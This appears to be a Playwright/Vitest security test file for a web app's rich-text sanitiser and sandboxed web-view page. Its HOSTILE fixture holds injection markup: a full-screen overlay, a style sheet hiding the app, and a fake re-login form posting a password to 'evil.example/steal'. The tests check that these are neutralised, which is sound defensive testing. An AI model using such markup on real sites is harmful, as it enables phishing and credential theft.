import type { Page, Route } from 'playwright-core'
import { beforeEach, describe, expect, it } from 'vitest'
import { hasChromium, hashOf, useBrowserApp, waitForRoute } from './harness'
import { layer, shot } from './home-session'

/**
 * The pushed news record and the address below must carry the same id, or the article page would
 * look up some other record.
 */
const ARTICLE_ID = 990
const ARTICLE = `#/pages/index/consultIntroduction?id=${ARTICLE_ID}`
const WEB_VIEW = 'pages/index/webViewPage'

// An article written to take the app over: a layer over the whole screen, a style sheet that hides the
// app, a form that posts elsewhere and links that would replace the app; with ordinary content beside.
const HOSTILE =
  '<p>正文开始</p>' +
  '<div id="cover" style="position:fixed; z-index:99999; top:0; left:0; width:100%; height:100%; background:rgb(255,0,0)">盖住整个屏幕</div>' +
  '<style>#app, body { display: none !important }</style>' +
  '<form action="https://evil.example/steal" method="post"><p>请重新登录</p><input name="pwd" placeholder="请输入密码"><button type="submit">提交</button></form>' +
  '<p><a href="https://example.com/page?x=1">外部链接</a></p>' +
  '<p><a href="/media/web/open-class.html">本站页面</a></p>' +
  '<p><a href="#/pages/mine/xyPage?type=yhxy">用户协议</a></p>' +
  '<p><a href="#/pages/nowhere/none">未知页面</a></p>' +
  '<table><tbody><tr><td colspan="2" width="120">表格</td></tr></tbody></table>' +
  '<p><img id="picture" src="static/demo/article-2.png" width="80" alt="配图"></p>'

// What a framed page learns about where it is: its origin and the page that opened it.
const PROBE_PAGE =
  '<!doctype html><meta charset="utf-8"><body><p id="probe"></p><script>' +
  "let storage = 'storage'; try { localStorage.length } catch (e) { storage = 'no-storage' }" +
  "document.getElementById('probe').textContent = ['origin=' + self.origin, 'referrer=' + document.referrer, storage].join(' ')" +
  '</script></body>'

describe.skipIf(!hasChromium())('hostile rich text and the web view', () => {
  const env = useBrowserApp(async (env) => {
    // past the first launch; only on the app's own origin, since init scripts run in the framed pages too
    const origin = new URL(env.server.url).origin
    // The function runs inside the browser and can't see this scope, so the origin is handed over
    // as an argument.
    await env.phone.context.addInitScript((origin) => {
      if (location.origin === origin) localStorage.setItem('isFirst', 'true')
    }, origin)
    env.server.app.demo.data.news.push({
      id: ARTICLE_ID,
      name: '一篇不怀好意的文章',
      image: '/static/demo/article-1.png',
      createtime: 1750384800,
      content: HOSTILE,
    })
    // the outside pages the journeys open, served here: the journeys need no internet
    await env.phone.context.route(/^https:\/\/(example\.com|www\.example\.org)\//, (route: Route) =>
      route.fulfill({ contentType: 'text/html; charset=utf-8', body: PROBE_PAGE }),
    )
    page = await env.phone.context.newPage()
  })
  // Declared after the callback that assigns it, which works as long as that callback runs later
  // than this describe body. The helpers below are functions so that they read the page at call
  // time.
  let page: Page

  const article = () => layer(page, 'pages/index/consultIntroduction')
  const webView = () => layer(page, WEB_VIEW)
  // The id exists in the stub page, so finding it shows that the stubbed document loaded inside
  // the frame.
  const framed = () => page.frameLocator(`[data-route="${WEB_VIEW}"] iframe`).locator('#probe')

  describe('an article', () => {
    beforeEach(async () => {
      // Going straight to an address that differs in its hash alone would not reload the document.
      // Leaving for about:blank first makes the app start afresh, without layers left by the test
      // before.
      await page.goto('about:blank')
      await page.goto(`${env.server.url}${ARTICLE}`)
      await article().getByText('正文开始').waitFor()
    })

    it('keeps the app on top and the article inside its box', async () => {
      await shot(page, 'security-article.png')
      // the title bar is what a finger on it reaches, and the bottom of the screen is not covered
      const reached = await page.evaluate(() =>
        [
          [40, 30],
          [195, 30],
          [195, 800],
        ].map(([x, y]) => {
          // Returns the topmost element at a point of the viewport. Had the cover kept its fixed
          // position and z-index, the points would give 'cover'; a point with no element gives
          // 'other'.
          const hit = document.elementFromPoint(x, y)
          return hit?.closest('.title-bar') ? 'title-bar' : hit?.closest('#cover') ? 'cover' : 'other'
        }),
      )
      expect(reached).toEqual(['title-bar', 'title-bar', 'other'])
      const cover = article().locator('#cover')
      // The computed value is what counts here, whatever the attribute says. With static, the
      // z-index, top and left of the markup have no effect.
      expect(await cover.evaluate((el) => getComputedStyle(el).position)).toBe('static')
      expect(await article().getByText('盖住整个屏幕').isVisible()).toBe(true)

      // no style sheet came in: the app is shown
      expect(await page.locator('#app').isVisible()).toBe(true)
      expect(await page.locator('.rich-text style').count()).toBe(0)
      // no form, no control that could post
      expect(await article().locator('.rich-text :is(form, input, button, textarea, select)').count()).toBe(0)
      // The form and its controls are gone but the paragraph inside the form stays: unwanted
      // elements lose their tags, not their readable text.
      expect(await article().getByText('请重新登录').isVisible()).toBe(true)

      // ordinary markup kept: spans and sizes, a relative picture that loads
      const cell = article().locator('.rich-text td')
      expect(await cell.getAttribute('colspan')).toBe('2')
      expect(await cell.getAttribute('width')).toBe('120')
      const picture = article().locator('#picture')
      // naturalWidth is 0 until a picture has loaded and stays 0 if loading fails, so a positive
      // width proves that the relative address resolved.
      await expect
        .poll(() => picture.evaluate((img: HTMLImageElement) => img.naturalWidth))
        .toBeGreaterThan(0)
      expect(env.phone.errors).toEqual([])
    })

    it('opens an outside link in the web view page, and the app stays', async () => {
      await article().getByText('外部链接').tap()
      await waitForRoute(page, `#/${WEB_VIEW}?link=https://example.com/page?x=1`)
      expect(new URL(page.url()).origin).toBe(new URL(env.server.url).origin)
      // The link has a query of its own inside the route's query; ?x=1 must reach the frame with
      // the rest of the address.
      expect(await webView().locator('iframe').getAttribute('src')).toBe('https://example.com/page?x=1')
      await expect.poll(() => framed().innerText()).toContain('origin=')
      await webView().getByLabel('返回', { exact: true }).tap()
      await waitForRoute(page, ARTICLE)
      expect(env.phone.errors).toEqual([])
    })

    it('opens in-app links only to routes of the app', async () => {
      // the link's own navigation is held back by the text's click handler, which opens nothing for it
      type Watched = { clickHeld?: boolean }
      await page.evaluate(() =>
        addEventListener('click', (e) => ((window as Watched).clickHeld = e.defaultPrevented), {
          once: true,
        }),
      )
      await article().getByText('未知页面').tap()
      await expect.poll(() => page.evaluate(() => (window as Watched).clickHeld)).toBe(true)
      expect(hashOf(page)).toBe(ARTICLE)

      await article().getByText('本站页面').tap()
      await waitForRoute(page, `#/${WEB_VIEW}`)
      await webView().getByText('无法打开此链接').waitFor()
      await webView().getByLabel('返回', { exact: true }).tap()
      await waitForRoute(page, ARTICLE)

      await article().getByText('用户协议').tap()
      await waitForRoute(page, '#/pages/mine/xyPage?type=yhxy')
      expect(await layer(page, 'pages/mine/xyPage').locator('.title-bar__title').innerText()).toBe('用户协议')
      expect(env.phone.errors).toEqual([])
    })
  })

  describe('the web view page', () => {
    const open = async (link: string) => {
      await page.goto('about:blank')
      // Encoding keeps a ? or & within the link from being read as part of the route's own query.
      await page.goto(`${env.server.url}#/${WEB_VIEW}?link=${encodeURIComponent(link)}`)
      await waitForRoute(page, `#/${WEB_VIEW}`)
    }

    it('frames an outside page in a sandbox that keeps it away from the app', async () => {
      await open('https://example.com/page?x=1')
      const frame = webView().locator('iframe')
      await frame.waitFor()
      // Without allow-same-origin the frame gets an opaque origin: self.origin reads as null, and
      // touching localStorage throws, which the probe reports as no-storage. Without a
      // top-navigation permission the framed page can't replace the app.
      expect(await frame.getAttribute('sandbox')).toBe('allow-scripts allow-forms allow-popups')
      expect(await frame.getAttribute('referrerpolicy')).toBe('no-referrer')
      // the framed page runs with an origin of its own, is not told the app's address, reads no storage
      await expect.poll(() => framed().innerText()).toBe('origin=null referrer= no-storage')
      await shot(page, 'security-web-view.png')
      expect(env.phone.errors).toEqual([])
    })

    it("refuses a page of the app's own origin with a line of text, not a blank frame", async () => {
      await open(`${env.server.url}media/web/open-class.html`)
      await webView().getByText('无法打开此链接').waitFor()
      // Counted after the refusal text has appeared, so zero means that no frame was made, not
      // that the page was still loading.
      expect(await webView().locator('iframe').count()).toBe(0)
      await shot(page, 'security-web-view-refused.png')
      expect(env.phone.errors).toEqual([])
    })

    it('shows only the hosts of WEBVIEW_HOSTS when the settings name any', async () => {
      // on the context, so the settings the service worker fetches for the page are changed too
      await page.context().route('**/config.json', async (route) => {
        const settings = await (await route.fetch()).json()
        await route.fulfill({ json: { ...settings, WEBVIEW_HOSTS: ['www.example.org'] } })
      })
      try {
        await open('https://example.com/page')
        await webView().getByText('无法打开此链接').waitFor()
        expect(await webView().locator('iframe').count()).toBe(0)

        await open('https://www.example.org/page')
        await expect.poll(() => framed().innerText()).toContain('origin=')
        expect(await webView().getByText('无法打开此链接').count()).toBe(0)
      } finally {
        // a fetch of the settings still on its way (the service worker keeps a copy) ends with the route
        await page.context().unrouteAll({ behavior: 'ignoreErrors' })
      }
      expect(env.phone.errors).toEqual([])
    })
  })
})
